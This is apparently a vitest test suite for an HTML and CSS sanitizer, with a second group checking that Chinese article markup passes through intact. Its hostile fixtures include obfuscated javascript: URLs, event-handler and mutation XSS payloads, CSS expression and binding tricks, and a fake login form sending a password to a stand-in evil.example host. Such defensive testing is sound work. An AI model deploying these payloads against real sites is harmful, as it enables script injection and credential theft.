/*
 * Feeds HTML and CSS fragments to the sanitizer and inspects what is left. One group holds
 * fragments that try to run script, load foreign content or pose as a login; the other holds
 * article markup that has to come through unchanged. Results are parsed again into a detached
 * element, so the checks see the elements and attributes a browser would build from the output.
 * The DOM shim is imported first because modules are evaluated in import order and later ones may
 * need a document as they load.
 */
import './dom-shim';
import { describe, expect, it } from 'vitest';
import { cleanStyle, sanitizeHtml } from '@/core/sanitize';

/** Parses sanitized HTML so that assertions look at elements and attributes, not at substrings. */
function parse(html: string): HTMLElement {
  // The box is never attached to the document, and scripts inserted through innerHTML do not run,
  // so a leftover could be found without being executed.
  const box = document.createElement('div');
  box.innerHTML = sanitizeHtml(html);
  return box;
}

/** Every attribute of every element of a tree, as "tag attr=value". */
function attributes(box: HTMLElement): string[] {
  const out: string[] = [];
  for (const el of Array.from(box.querySelectorAll('*'))) {
    // Walking all attributes catches a handler on whatever element it ended up on, even if its
    // original tag is gone.
    for (const a of Array.from(el.attributes)) out.push(`${el.tagName.toLowerCase()} ${a.name}=${a.value}`);
  }
  return out;
}

describe('sanitizeHtml: hostile fragments', () => {
  // Each entry is a name, the input and a check of its own. Some checks use ?. or ?? so that they
  // pass whether the element was dropped or merely lost the attribute. Several inputs hide the
  // same word behind blanks, letter case, entities or CSS escapes, so comparing raw text would not
  // be enough.
  const hostile: Array<[string, string, (box: HTMLElement) => void]> = [
    ['script element', '<p>a</p><script>window.__pwned=1</script>', (b) => expect(b.querySelector('script')).toBeNull()],
    ['script in svg', '<svg><script>alert(1)</script></svg>', (b) => expect(b.querySelector('script')).toBeNull()],
    ['img onerror', '<img src="x" onerror="alert(1)">', (b) => expect(b.querySelector('img')!.hasAttribute('onerror')).toBe(false)],
    ['svg onload', '<svg onload="alert(1)"><circle r="2"/></svg>', (b) => expect(b.querySelector('svg')?.hasAttribute('onload') ?? false).toBe(false)],
    ['body onload', '<body onload="alert(1)"><p>x</p></body>', (b) => expect(attributes(b).some((a) => a.includes('onload'))).toBe(false)],
    ['javascript: link', '<a href="javascript:alert(1)">x</a>', (b) => expect(b.querySelector('a')!.hasAttribute('href')).toBe(false)],
    ['javascript: link with blanks and case', '<a href=" JaVa\tScRiPt:alert(1)">x</a>', (b) => expect(b.querySelector('a')!.hasAttribute('href')).toBe(false)],
    ['entity-encoded javascript:', '<a href="&#106;avascript:alert(1)">x</a>', (b) => expect(b.querySelector('a')!.hasAttribute('href')).toBe(false)],
    ['data: html link', '<a href="data:text/html,<script>alert(1)</script>">x</a>', (b) => expect(b.querySelector('a')!.hasAttribute('href')).toBe(false)],
    ['iframe', '<iframe src="https://evil.example/"></iframe>', (b) => expect(b.querySelector('iframe')).toBeNull()],
    ['iframe srcdoc', '<iframe srcdoc="<script>alert(1)</script>"></iframe>', (b) => expect(b.querySelector('iframe')).toBeNull()],
    ['object and embed', '<object data="x.swf"></object><embed src="x.swf">', (b) => expect(b.querySelector('object,embed')).toBeNull()],
    ['style element', '<style>body{display:none}</style><p>x</p>', (b) => expect(b.querySelector('style')).toBeNull()],
    [
      'base and meta refresh',
      '<base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=https://evil.example">',
      (b) => expect(b.querySelector('base,meta')).toBeNull(),
    ],
    [
      'style expression',
      '<p style="width: expression(alert(1))">x</p>',
      (b) => expect(b.querySelector('p')!.getAttribute('style') ?? '').not.toMatch(/expression/i),
    ],
    [
      'escaped style expression',
      '<p style="width: expr\\65 ssion(alert(1))">x</p>',
      (b) => expect(b.querySelector('p')!.getAttribute('style') ?? '').not.toMatch(/ssion/i),
    ],
    [
      'javascript: in css url',
      '<p style="background:url(javascript:alert(1))">x</p>',
      (b) => expect(b.querySelector('p')!.getAttribute('style') ?? '').not.toMatch(/javascript/i),
    ],
    [
      'url on a non-oembed tag',
      '<div url="javascript:alert(1)"></div><img url="https://x.example/a.jpg" src="/a.jpg">',
      (b) => expect(attributes(b).filter((a) => / url=/.test(a))).toEqual([]),
    ],
    ['javascript: on oembed url', '<oembed url="javascript:alert(1)"></oembed>', (b) => expect(b.querySelector('oembed')!.hasAttribute('url')).toBe(false)],
    [
      'form action to script',
      '<form action="javascript:alert(1)"><button>x</button></form>',
      (b) => expect(attributes(b).some((a) => /javascript/i.test(a))).toBe(false),
    ],
    [
      'a form posing as a login',
      '<form action="https://evil.example/steal" method="post"><p>请重新登录</p><input name="u"><input type="password" name="p"><button formaction="https://evil.example/b">登录</button></form>',
      (b) => {
        // The form and its controls go, but what stands inside is kept: the paragraph moves up
        // instead of vanishing with its parent.
        expect(b.querySelector('form,input,button')).toBeNull();
        // Both form addresses are covered, the action of the form and the formaction of the
        // button.
        expect(attributes(b).some((a) => /evil/.test(a))).toBe(false);
        expect(b.querySelector('p')!.textContent).toBe('请重新登录');
      },
    ],
    [
      'fields outside a form',
      '<p>a</p><input type="password" form="f"><textarea>t</textarea><select><option>1</option></select>',
      (b) => expect(b.querySelector('input,textarea,select,option')).toBeNull(),
    ],
    [
      'a run of adjacent hostile elements',
      '<div>' + '<script>1</script><iframe></iframe><embed src="x">'.repeat(6) + '<p>ok</p></div>',
      (b) => {
        // Six runs of three neighbours: removing nodes while walking a live list can skip the next
        // sibling, and a skipped one would show up here.
        expect(b.querySelector('script,iframe,embed')).toBeNull();
        // The harmless paragraph comes last, so the walk must also reach the end of the run
        // without taking it along.
        expect(b.querySelector('p')!.textContent).toBe('ok');
      },
    ],
    [
      'math/mglyph mutation',
      '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>',
      (b) => expect(attributes(b).some((a) => a.includes('onerror'))).toBe(false),
    ],
  ];

  it.each(hostile)('%s', (_name, html, check) => {
    const box = parse(html);
    check(box);
    const out = box.innerHTML;
    // A second net under each single check: the serialized result must not hold these words
    // anywhere. Text such as "<script" would be serialized with an escaped bracket and does not
    // trip it.
    expect(out).not.toMatch(/<script|onerror|onload|javascript:/i);
  });

  it('empty and absent input give an empty text', () => {
    expect(sanitizeHtml('')).toBe('');
    // An absent text must not turn into the word "null" or "undefined".
    expect(sanitizeHtml(null)).toBe('');
    expect(sanitizeHtml(undefined)).toBe('');
  });
});

describe('sanitizeHtml: article content survives', () => {
  // The sample mixes local, protocol-relative and https addresses with inline styles, so both
  // tests below can read their expectations from one text.
  const article = `
    <h2>先煎与后下</h2>
    <p>矿物类药材宜<strong>先煎</strong>，<a href="https://example.org/guide">指南</a>，<a href="/fileserver/x.pdf">附件</a>。</p>
    <figure class="image image-style-side" style="width:50%"><img src="/fileserver/demo/news/a.jpg" alt="饮片" width="320"><figcaption>饮片</figcaption></figure>
    <figure class="image"><img src="//cdn.example.org/b.jpg"></figure>
    <figure class="media"><oembed url="/fileserver/demo/news/poster.jpg?vid=42&amp;x=1"></oembed></figure>
    <figure class="table"><table><thead><tr><th colspan="2">药名</th></tr></thead><tbody><tr><td>附子</td><td style="text-align:center; color:#AD4D4F">先煎</td></tr></tbody></table></figure>
    <blockquote><p>十八反</p></blockquote>
    <ul><li>一</li></ul><ol start="3"><li>三</li></ol>
    <p><span style="background-image:url(https://example.org/bg.png); font-size:14px">x</span></p>`;

  it('keeps figures, pictures, captions, tables, quotes, lists and https links', () => {
    const box = parse(article);
    // Two pictures, one media block and one table.
    expect(box.querySelectorAll('figure')).toHaveLength(4);
    // getAttribute returns the address as written, whereas the src property would resolve it
    // against the page. The "//" form has to stay, since sanitizing does not complete addresses.
    expect(Array.from(box.querySelectorAll('img')).map((i) => i.getAttribute('src'))).toEqual(['/fileserver/demo/news/a.jpg', '//cdn.example.org/b.jpg']);
    expect(box.querySelector('figcaption')!.textContent).toBe('饮片');
    expect(box.querySelector('figure.image-style-side')!.getAttribute('style')).toBe('width:50%');
    expect(box.querySelector('th')!.getAttribute('colspan')).toBe('2');
    // Only the second cell has a style, so the selector finds that one. The text must match to the
    // letter, with spacing and the case of the colour kept.
    expect(box.querySelector('td[style]')!.getAttribute('style')).toBe('text-align:center; color:#AD4D4F');
    expect(box.querySelector('blockquote')).not.toBeNull();
    expect(box.querySelector('ol')!.getAttribute('start')).toBe('3');
    expect(Array.from(box.querySelectorAll('a')).map((a) => a.getAttribute('href'))).toEqual(['https://example.org/guide', '/fileserver/x.pdf']);
    // A url() in a style is not refused as such; an https address stays.
    expect(box.querySelector('span')!.getAttribute('style')).toBe('background-image:url(https://example.org/bg.png); font-size:14px');
  });

  it('keeps the oembed element with its url, query included', () => {
    // The child combinator makes sure the element still sits directly in its figure and was not
    // lifted out.
    const oembed = parse(article).querySelector('figure.media > oembed');
    expect(oembed).not.toBeNull();
    // The source writes &amp;amp; as markup requires, and reading the attribute gives back a plain
    // ampersand, so the query must not be escaped twice.
    expect(oembed!.getAttribute('url')).toBe('/fileserver/demo/news/poster.jpg?vid=42&x=1');
  });

  it('keeps the text of removed elements readable where it is text', () => {
    const box = parse('<p>前<font color="red">中</font>后</p><custom-tag>自定义</custom-tag>');
    // The character inside the font element has to stay between its neighbours, so the order of
    // the text is checked along with its presence.
    expect(box.textContent).toContain('前中后');
    expect(box.textContent).toContain('自定义');
  });
});

describe('cleanStyle', () => {
  // Declarations are judged one by one: a refused one goes with its separator and its neighbours
  // stay, so "color:red;width:expression(alert(1))" becomes "color:red". A data: address is
  // refused even for an image, and the semicolon inside it must not leave "base64,AAAA)" behind as
  // a piece. A comment placed inside a word does not hide it.
  it.each([
    ['color: red; width: 10px', 'color: red; width: 10px'],
    ['color:red;width:expression(alert(1))', 'color:red'],
    ['behavior: url(x.htc); color: blue', 'color: blue'],
    ['-moz-binding: url("http://x/x.xml#xss")', ''],
    ['background: url("data:text/html,<b>")', ''],
    ['background: url(data:image/png;base64,AAAA)', ''],
    ['background: url(/fileserver/bg.png)', 'background: url(/fileserver/bg.png)'],
    ['width: e/**/xpression(alert(1))', ''],
    [';;', ''],
  ])('%s → %s', (input, expected) => {
    // The comparison is exact, so accepted declarations also have to keep their own spacing.
    expect(cleanStyle(input)).toBe(expected);
  });
});
